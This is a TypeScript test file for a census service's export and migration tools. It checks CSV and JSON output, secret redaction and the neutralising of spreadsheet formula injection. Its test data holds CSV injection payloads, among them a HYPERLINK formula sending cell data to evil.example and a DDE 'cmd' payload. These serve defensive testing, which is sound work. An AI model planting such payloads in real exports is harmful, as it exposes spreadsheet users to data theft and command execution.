import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { describe, it } from 'node:test';
import {
  ENGINE,
  runTool,
  bearer,
  censusForm,
  person,
  post,
  registerAndSignIn,
  serviceEnv,
  startApp,
} from './helpers';
import { LATEST_VERSION, MIGRATIONS } from '../src/store/migrations';
import { csvField, csvLines, jsonLines } from '../src/console/exportWriter';
import type { ExportRow } from '../src/store';

const VERSIONS = MIGRATIONS.map((m) => m.version);

const tool = (script: string, args: string[], env: Record<string, string>) =>
  runTool(script, args, env);

describe(`census export (${ENGINE})`, () => {
  it('writes every census record with its owner, as JSON or CSV, and no secret', async (t) => {
    const { app, env, dir } = await startApp(t);
    const ana = person('ana');
    const session = await registerAndSignIn(app, ana);
    // This person never submits a census, so the record count below shows that an account alone
    // isn't exported.
    await registerAndSignIn(app, person('sans-recensement'));
    // Quotes, a line break inside the text and an accented letter, so that the CSV quoting and the
    // encoding are both put to use.
    const note = 'Il a dit "oui", puis\r\nnon ; é';
    const form = censusForm(session, {
      note,
      city: 'Saint-Denis, La Réunion',
      phone: '+33 6 12 34 56 78',
    });
    assert.equal(
      (await post(app, '/velmora_app/census_user', form, bearer(session.token))).body.success,
      1,
    );

    const json = await tool('export.ts', ['--format', 'json'], env);
    assert.equal(json.code, 0, json.stderr);
    const records = JSON.parse(json.stdout) as Record<string, unknown>[];
    assert.equal(records.length, 1, 'only people with a census');
    const [record] = records;
    // The form carries the partner id as text, while the export gives a number, so it is taken out
    // here and compared separately with the session's id.
    const { partner_id: _partner, ...values } = form;
    // The census id and the two times can't be known beforehand. They are set to undefined on both
    // sides because strict comparison also looks at which keys exist.
    assert.deepEqual(
      { ...record, census_id: undefined, submitted_at: undefined, updated_at: undefined },
      {
        census_id: undefined,
        partner_id: session.partner_id,
        name: ana.name,
        account_email: ana.email,
        ...values,
        submitted_at: undefined,
        updated_at: undefined,
      },
    );
    // The time must parse as a date and lie within the last ten minutes.
    assert.ok(Date.parse(String(record.submitted_at)) > Date.now() - 600_000);

    const out = path.join(dir, 'census.csv');
    const csv = await tool('export.ts', ['--format', 'csv', '--out', out], env);
    assert.equal(csv.code, 0, csv.stderr);
    const text = fs.readFileSync(out, 'utf8');
    // The note holds a line break of its own, but it comes after the header, so the first piece is
    // the whole header line.
    const [header] = text.split('\r\n');
    assert.equal(
      header,
      'census_id,partner_id,name,account_email,email,phone,birth_date,birth_at,nationality,profession,address,city,note,submitted_at,updated_at',
    );
    // The comma in the city forces quotes around it. In the note each inner quote is doubled, so
    // `"oui"` is written `""oui""`, and the line break stays as it was.
    assert.ok(text.includes(',"Saint-Denis, La Réunion","Il a dit ""oui"", puis\r\nnon ; é",'));
    assert.ok(text.includes(",'+33 6 12 34 56 78,"), 'read as text by a spreadsheet');
    const raw = await tool('export.ts', ['--format', 'csv', '--raw'], env);
    assert.equal(raw.code, 0, raw.stderr);
    assert.ok(raw.stdout.includes(',+33 6 12 34 56 78,'), 'exactly as stored');
    // The mask keeps the group and other bits: mode 0600 gives 0, while 0644 would give 0o044.
    assert.equal(fs.statSync(out).mode & 0o077, 0, 'readable by its owner only');

    for (const output of [json.stdout, text]) {
      assert.doesNotMatch(output, /scrypt\$|password|token/);
      assert.ok(!output.includes(session.token));
    }
  });

  it('refuses a wrong format, and a SQLite file that does not exist', async (t) => {
    const { env, dir } = await serviceEnv(t);
    const wrong = await tool('export.ts', ['--format', 'xml'], env);
    assert.equal(wrong.code, 2);
    assert.match(wrong.stderr, /--format must be csv or json/);
    // The format is valid here; it is the combination that is refused, as `--raw` only changes how
    // CSV cells are written.
    const rawJson = await tool('export.ts', ['--format', 'json', '--raw'], env);
    assert.equal(rawJson.code, 2);
    assert.match(rawJson.stderr, /--raw is for --format csv/);
    if (ENGINE === 'sqlite') {
      const missing = await tool('export.ts', ['--format', 'csv'], {
        ...env,
        CENSUS_DB: path.join(dir, 'typo.db'),
      });
      assert.equal(missing.code, 2);
      assert.match(missing.stderr, /bad setting CENSUS_DB/);
      // SQLite creates a missing file when it opens one for writing, so a mistyped path could
      // otherwise pass for an empty census.
      assert.equal(fs.existsSync(path.join(dir, 'typo.db')), false, 'no empty database made');
    }
  });
});

// Cells a spreadsheet would read as a formula or a command: each opening
// character OWASP lists, bare, quoted by CSV, and behind the CSV's own quote.
const CRAFTED = [
  '=1+1',
  '=HYPERLINK("http://evil.example/?"&A1,"Voir")',
  "=cmd|' /C calc'!A0",
  '+33 6 12 34 56 78',
  '+1+cmd',
  '-2+3',
  '-@SUM(A1)',
  '@SUM(1+1)*cmd',
  '@',
  '\t=1+1',
  '\tfin',
  '\r=1+1',
  '\rdébut',
  '=A1,B2',
  '-1',
];

/**
 * `cells` is spread last, so it overrides the defaults. The partner id is negative on purpose: a
 * number that starts with a minus must not be treated like text that does.
 */
function exportRow(cells: Record<string, string>): ExportRow {
  return {
    census_id: 7,
    partner_id: -3,
    name: 'Ana',
    account_email: 'ana@example.org',
    email: 'ana@example.org',
    phone: '0612345678',
    birth_date: '1988-04-23',
    birth_at: 'Dakar',
    nationality: 'Sénégalaise',
    profession: 'Infirmière',
    address: '12 rue des Lilas',
    city: 'Lyon',
    note: '',
    created_at: 0,
    updated_at: 0,
    ...cells,
  };
}

/**
 * Joins the pieces with nothing between them, so the line endings have to come from the writer
 * itself.
 */
async function collect(lines: AsyncIterable<string>): Promise<string> {
  let text = '';
  for await (const line of lines) text += line;
  return text;
}

/**
 * A generator can be read once, so each writer below gets a fresh one made from the same rows.
 */
async function* rowsOf(...rows: ExportRow[]) {
  yield* rows;
}

/** An RFC 4180 reader, enough to read back what the export wrote. */
function readCsv(text: string): string[][] {
  // A row is added when its closing CRLF is met, so a last line without one would be missing from
  // the result and from the counts that rest on it.
  const rows: string[][] = [];
  let row: string[] = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < text.length; i += 1) {
    const c = text[i];
    // Must be tested before the single quote. In `"a""b"` the first quote opens the cell, the
    // middle pair becomes one character and the last closes it, which gives `a"b`.
    if (quoted && c === '"' && text[i + 1] === '"') {
      cell += '"';
      i += 1;
    } else if (c === '"') {
      quoted = !quoted;
    } else if (!quoted && c === ',') {
      row.push(cell);
      cell = '';
    } else if (!quoted && c === '\r' && text[i + 1] === '\n') {
      row.push(cell);
      rows.push(row);
      row = [];
      cell = '';
      i += 1;
    } else {
      // Commas and line breaks inside quotes end up here and stay part of the cell.
      cell += c;
    }
  }
  return rows;
}

describe('census export cells', () => {
  it('turns every cell a spreadsheet would run into text, and keeps JSON and --raw exact', async () => {
    const rows = CRAFTED.map((text) => exportRow({ note: text, profession: text }));
    // The first parsed row is the header and is dropped, so index `i` matches `CRAFTED[i]`.
    const [, ...safe] = readCsv(await collect(csvLines(rowsOf(...rows))));
    const [, ...raw] = readCsv(await collect(csvLines(rowsOf(...rows), { raw: true })));
    const json = JSON.parse(await collect(jsonLines(rowsOf(...rows)))) as { note: string }[];
    assert.equal(safe.length, CRAFTED.length);
    // Counting columns from 0, the note is 12 and the profession 9. `=1+1` must read back as
    // `'=1+1` by default, and unchanged with `raw` or as JSON.
    CRAFTED.forEach((text, i) => {
      const note = safe[i][12];
      assert.equal(note, /^[=+\-@\t\r]/.test(text) ? `'${text}` : text, JSON.stringify(text));
      assert.equal(safe[i][9], note, 'every text column alike');
      assert.equal(raw[i][12], text);
      assert.equal(json[i].note, text);
    });
    // The ids the service made are numbers, written as they are.
    assert.deepEqual(safe[0].slice(0, 2), ['7', '-3']);
  });

  it('leaves cells that open no formula as they are', () => {
    // Just the first character counts: ` =1` starts with a space, and `a=b` and `1-2` have their
    // sign further in.
    for (const text of ['', 'Lyon', "l'ouest", ' =1', '0612345678', 'a=b', '1-2']) {
      assert.equal(csvField(text), /[",]/.test(text) ? `"${text}"` : text);
    }
  });
});

describe(`census migrate (${ENGINE})`, () => {
  it('applies the steps without starting the service, then finds nothing to do', async (t) => {
    const { env, db } = await serviceEnv(t);
    const first = await tool('migrate.ts', [], env);
    assert.equal(first.code, 0, first.stderr);
    assert.match(
      first.stdout,
      new RegExp(`applied ${VERSIONS.join(', ')}; schema at version ${LATEST_VERSION}`),
    );
    // The query itself would fail without the table, so this shows both that the schema exists and
    // that it holds nobody.
    assert.equal(await db.value('SELECT count(*) FROM users'), 0);
    const again = await tool('migrate.ts', [], env);
    assert.match(again.stdout, new RegExp(`already at version ${LATEST_VERSION}`));
    // With a database given by URL, the password is part of that URL and must not be echoed with
    // the result. The message is what a failing check reports.
    if (env.CENSUS_DATABASE_URL) {
      const { password } = new URL(env.CENSUS_DATABASE_URL);
      assert.ok(!first.stdout.includes(password), 'the password is shown');
    }
  });
});
